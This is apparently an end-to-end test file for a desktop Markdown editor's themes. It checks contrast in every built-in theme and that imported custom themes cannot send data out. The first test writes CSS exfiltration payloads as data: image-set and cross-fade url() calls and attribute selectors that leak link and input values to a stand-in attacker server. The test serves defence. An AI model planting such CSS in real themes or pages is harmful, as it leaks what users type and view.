// Themes in the real window: an imported theme that tries to call a server or read what is
// typed reaches nothing, the preview's text is readable and the editor's selection stands out
// in every built-in theme.
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { PREVIEW_SAMPLE } from '../e2e/previewSample';
import { contrastProbe, diagramContrastProbe, inPage, type ContrastPair } from '../e2e/probes';
import { launchDesktop, reloadPage, waitForPage, type DesktopApp } from './desktop';
import { pressCtrl, type Session } from './driver';
import { commonColour, contrastRatio, decodePng, drawnContrast, hex } from './pixels';
import { HANG_LIMIT_MS } from '../../tests/standins/limits.mjs';

let dir: string;
let app: DesktopApp | undefined;
let attacker: http.Server;
const asked: string[] = [];

beforeAll(async () => {
  dir = fs.mkdtempSync(path.join(os.tmpdir(), 'rizu-themes-'));
  attacker = http.createServer((req, res) => {
    asked.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'image/png', 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
});
afterEach(async () => {
  await app?.stop();
  app = undefined;
});
afterAll(async () => {
  fs.rmSync(dir, { recursive: true, force: true });
  await new Promise((resolve) => attacker?.close(resolve));
});

async function start(file: string): Promise<Session> {
  app = await launchDesktop({ args: [file] });
  await app.session.setScriptTimeout(HANG_LIMIT_MS);
  await waitForPage(app.session);
  return app.session;
}

/** Stores a theme choice (and custom themes) and loads the page again with it. */
async function withTheme(s: Session, id: string, custom: { id: string; name: string; description: string; css: string }[] = []) {
  await reloadPage(
    s,
    `localStorage.setItem('rizurazede-custom-themes', JSON.stringify(arguments[1]));
     localStorage.setItem('rizurazede-theme', arguments[0]);
     localStorage.setItem('rizurazede-theme-custom', arguments[1].length ? 'true' : 'false');`,
    [id, custom],
  );
}

const THEMES = fs.readdirSync(path.resolve(__dirname, '..', 'public', 'themes')).map((f) => f.replace(/\.css$/, ''));

/** Stores the choice of a built-in theme, loads the page again and waits for the theme's sheet. */
async function withBuiltInTheme(s: Session, theme: string) {
  await withTheme(s, theme);
  await s.waitFor(`the ${theme} sheet`, () =>
    s.execute<boolean>(`return Array.from(document.styleSheets).some((x) => (x.href || '').includes('themes/' + arguments[0] + '.css'));`, [theme]),
  );
}

const bgRoot = (s: Session) => s.execute<string>("return getComputedStyle(document.body).getPropertyValue('--bg-root').trim();");

describe('themes in the real window', () => {
  it('a hostile imported theme shows its colours and sends nothing to its host', async () => {
    const h = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
    const css = [
      ':root { --bg-root: #010203; --btn-help-bg: \\69 mage-set(url(' + h + '/escape) 1x); }',
      `body{background-image:image-set(url(${h}/image-set) 1x)}`,
      `.menubar{background-image:-webkit-image-set(url(${h}/webkit-image-set) 1x)}`,
      `.container{background-image:-webkit-cross-fade(url(${h}/cross-fade), linear-gradient(red, red), 50%)}`,
      `:root{--a:"/*"} a[href*="secret"]{background-image:url(${h}/link)} input[value*="tok"]{background-image:url(${h}/field)} :root{--b:"*/"}`,
    ].join('\n');
    const doc = path.join(dir, 'notes.md');
    fs.writeFileSync(doc, '# Notes\n\n[link](https://example.test/secret)\n');
    const s = await start(doc);
    await withTheme(s, 'evil', [{ id: 'evil', name: 'Evil', description: '', css }]);
    await s.waitFor('the theme colours', async () => (await bgRoot(s)) === '#010203');
    await s.waitFor('the link in the preview', () => s.execute<boolean>(`return !!document.querySelector('#preview-content a[href*="secret"]');`));
    // The AI host field, typed into as React sees typing.
    await s.execute(
      `const b = Array.from(document.querySelectorAll('.menubar button')).find((x) => x.textContent.trim() === 'File');
       for (const type of ['mousedown', 'mouseup', 'click']) b.dispatchEvent(new MouseEvent(type, { bubbles: true, cancelable: true }));`,
    );
    await s.waitFor('the File dialog', () => s.execute<boolean>("return !!document.querySelector('.modal-overlay');"));
    await s.execute(
      `const tile = Array.from(document.querySelectorAll('.modal-overlay *')).find((e) => e.children.length === 0 && e.textContent.trim() === 'APIConfig');
       tile.click();`,
    );
    await s.waitFor('the host field', () => s.execute<boolean>(`return !!document.querySelector('.kevoai-config-modal input[placeholder="http://localhost:11434"]');`));
    await s.execute(
      `const f = document.querySelector('.kevoai-config-modal input[placeholder="http://localhost:11434"]');
       Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value').set.call(f, 'http://tok.test');
       f.dispatchEvent(new Event('input', { bubbles: true }));`,
    );
    // After two frames the styles are applied; a request of the page's own comes last.
    await s.executeAsync(
      `const done = arguments[arguments.length - 1];
       requestAnimationFrame(() => requestAnimationFrame(() => fetch(arguments[0] + '/done', { mode: 'no-cors' }).then(() => done(true), () => done(false))));`,
      [h],
    );
    await s.waitFor('the last request', async () => asked.includes('/done'));
    expect(asked).toEqual(['/done']);
  });

  it('every text of the preview, diagrams included, reaches 4.5:1 in every built-in theme', async () => {
    const doc = path.join(dir, 'sample.md');
    fs.writeFileSync(doc, PREVIEW_SAMPLE);
    const s = await start(doc);
    const poor: string[] = [];
    for (const theme of THEMES) {
      await withBuiltInTheme(s, theme);
      await s.waitFor('the diagrams', () => s.execute<boolean>("return document.querySelectorAll('#preview-content svg text, #preview-content svg .nodeLabel').length > 4;"));
      const text = await s.execute<ContrastPair[]>(inPage(contrastProbe), [{ scope: '#preview-content', skip: '#preview-content svg' }]);
      const diagrams = await s.execute<ContrastPair[]>(inPage(diagramContrastProbe), [{ scope: '#preview-content' }]);
      expect(text.some((p) => p.where.includes('code.inline-code')) && text.some((p) => / a(\.|$)/.test(p.where))).toBe(true);
      for (const p of [...text, ...diagrams].filter((q) => q.ratio < 4.5)) poor.push(`${theme}: "${p.text}" ${p.colour} on ${p.background} = ${p.ratio} (${p.where})`);
    }
    expect(poor).toEqual([]);
  });

  it('the editor\'s selection stands out from the editor by 3:1, its text readable on it, in every built-in theme', async () => {
    const doc = path.join(dir, 'select.md');
    fs.writeFileSync(doc, '# Selected\n\nA line of words to select, long enough to fill a box.\nAnother line below it.\n');
    const s = await start(doc);
    const poor: string[] = [];
    for (const theme of THEMES) {
      await withBuiltInTheme(s, theme);
      await s.waitFor('the document', () => s.execute<boolean>("return (document.querySelector('.cm-content')?.textContent ?? '').includes('Another line');"));
      await s.click(await s.findElement('.cm-content'));
      await pressCtrl(s, 'a');
      await s.waitFor('everything selected', () =>
        s.execute<boolean>("return getSelection().toString().replace(/\\n+/g, '\\n').trim() === document.querySelector('.cm-content').innerText.replace(/\\n+/g, '\\n').trim();"),
      );
      // Two frames after the selection, it is on the screen.
      await s.executeAsync('const done = arguments[arguments.length - 1]; requestAnimationFrame(() => requestAnimationFrame(() => done(true)));');
      // The third line's words (selected), and the editor's empty space below the text (not).
      const boxes = await s.execute<{ selected: DOMRect; empty: DOMRect; scale: number }>(
        `const line = document.querySelectorAll('.cm-content .cm-line')[2];
         const range = document.createRange();
         range.selectNodeContents(line);
         const text = range.getBoundingClientRect();
         const pane = document.querySelector('.cm-editor').getBoundingClientRect();
         const last = document.querySelector('.cm-content .cm-line:last-child').getBoundingClientRect();
         const top = last.bottom + 10;
         return {
           selected: { x: text.x, y: text.y, width: text.width, height: text.height },
           empty: { x: pane.x + 10, y: top, width: pane.width - 20, height: Math.min(40, pane.bottom - top - 10) },
           scale: window.devicePixelRatio || 1,
         };`,
      );
      const picture = decodePng(Buffer.from(await s.screenshot(), 'base64'));
      const scaled = (r: DOMRect) => ({ x: r.x * boxes.scale, y: r.y * boxes.scale, width: r.width * boxes.scale, height: r.height * boxes.scale });
      const selection = commonColour(picture, scaled(boxes.selected))!;
      const background = commonColour(picture, scaled(boxes.empty))!;
      const ratio = Math.round(contrastRatio(selection, background) * 100) / 100;
      if (ratio < 3) poor.push(`${theme}: selection ${hex(selection)} on ${hex(background)} = ${ratio}`);
      // The selected text stays readable on it.
      const text = drawnContrast(picture, scaled(boxes.selected))!;
      if (text.ratio < 4.5) poor.push(`${theme}: selected text ${text.colour} on ${text.background} = ${text.ratio}`);
    }
    expect(poor).toEqual([]);
  });
});
